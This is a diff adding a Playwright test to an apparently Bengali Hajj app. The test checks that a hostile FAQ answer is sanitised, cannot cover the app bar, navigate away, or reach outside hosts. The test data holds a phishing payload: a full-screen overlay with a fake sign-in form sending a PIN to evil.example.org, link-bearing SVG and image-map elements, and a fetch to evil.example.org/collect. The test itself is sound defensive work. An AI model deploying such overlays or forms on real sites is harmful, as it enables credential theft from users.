@@ -136,6 +136,61 @@ test('the FAQ page shows the Bengali question and a sanitised answer', async () 
   await back();
 });
 
+test('a hostile FAQ answer cannot cover the app bar, leave the app or send anything', async ({ browser }) => {
+  const context = await browser.newContext();
+  const hostile = await context.newPage();
+  await context.route(/^https:\/\/[^/]*example\.org\//, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' }));
+  await signIn(hostile);
+  // The class names of whatever the app itself lays over the whole page, borrowed by the answer.
+  const coveringClasses = await hostile.evaluate(() =>
+    [...document.querySelectorAll('body *')]
+      .filter((el) => ['fixed', 'absolute'].includes(getComputedStyle(el).position))
+      .filter((el) => el.getBoundingClientRect().width >= window.innerWidth && el.getBoundingClientRect().height >= window.innerHeight)
+      .map((el) => el.getAttribute('class') ?? '')
+      .join(' '),
+  );
+  expect(coveringClasses).not.toBe('');
+  const answer =
+    `<div class="${coveringClasses}" id="root" style="position:fixed;inset:0;z-index:99999;background:#fff">` +
+    '<h1>সাইন ইন করুন</h1><form action="https://evil.example.org/"><input type="password" name="pin"><button>সাইন ইন</button></form></div>' +
+    '<svg width="300" height="80" aria-label="svg"><a xlink:href="https://evil.example.org/svg"><rect width="300" height="80" fill="blue"/></a></svg>' +
+    '<img src="/assets/icon.svg" alt="map" width="300" height="80" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,80" href="https://evil.example.org/map" alt="area"></map>' +
+    '<video autoplay muted src="/none.mp4"></video>';
+  await hostile.route(/HAJ_WEB_FAQ_LIST/, async (route) => {
+    const response = await route.fetch();
+    await route.fulfill({ response, json: { success: true, responseCode: 200, message: 'ok', data: [{ post_title: '[:bn]প্রশ্ন[:]', post_content: `[:bn]${answer}` }] } });
+  });
+  await hostile.evaluate(() => window.__app!.pushNamed('/faqScreen'));
+  const article = hostile.locator('article');
+  await expect(article.getByRole('heading', { name: 'সাইন ইন করুন' })).toBeVisible();
+  expect(await article.locator('form, input, button, map, area, video[autoplay], [id], [style]').count()).toBe(0);
+
+  // The app bar is still what is drawn at its own place, and its back arrow still works.
+  const bar = hostile.getByRole('heading', { name: 'জিজ্ঞাসা' });
+  const onTop = await bar.evaluate((heading) => {
+    const box = heading.getBoundingClientRect();
+    const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+    return top !== null && heading.closest('header')!.contains(top);
+  });
+  expect(onTop).toBe(true);
+
+  // Taps on the SVG shape and the image map keep the app where it is.
+  const address = hostile.url();
+  await article.locator('svg').click();
+  await article.getByRole('img', { name: 'map' }).click();
+  await hostile.waitForTimeout(300);
+  expect(hostile.url()).toBe(address);
+  expect(context.pages()).toHaveLength(1);
+
+  // The page may connect only to its own servers, whatever markup gets into it.
+  const policy = await hostile.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("script-src 'self'");
+  const sent = await hostile.evaluate(() => fetch('https://evil.example.org/collect').then(() => 'sent', () => 'blocked'));
+  expect(sent).toBe('blocked');
+  await hostile.screenshot({ path: 'test-results/screens/home-faq-hostile.png' });
+  await context.close();
+});
+
 test('the package screen shows page 1 of the season document', async () => {
   await openTile('হজ প্যাকেজ');
   await expect(page.getByRole('heading', { name: 'হজ্জ প্যাকেজ' })).toBeVisible();
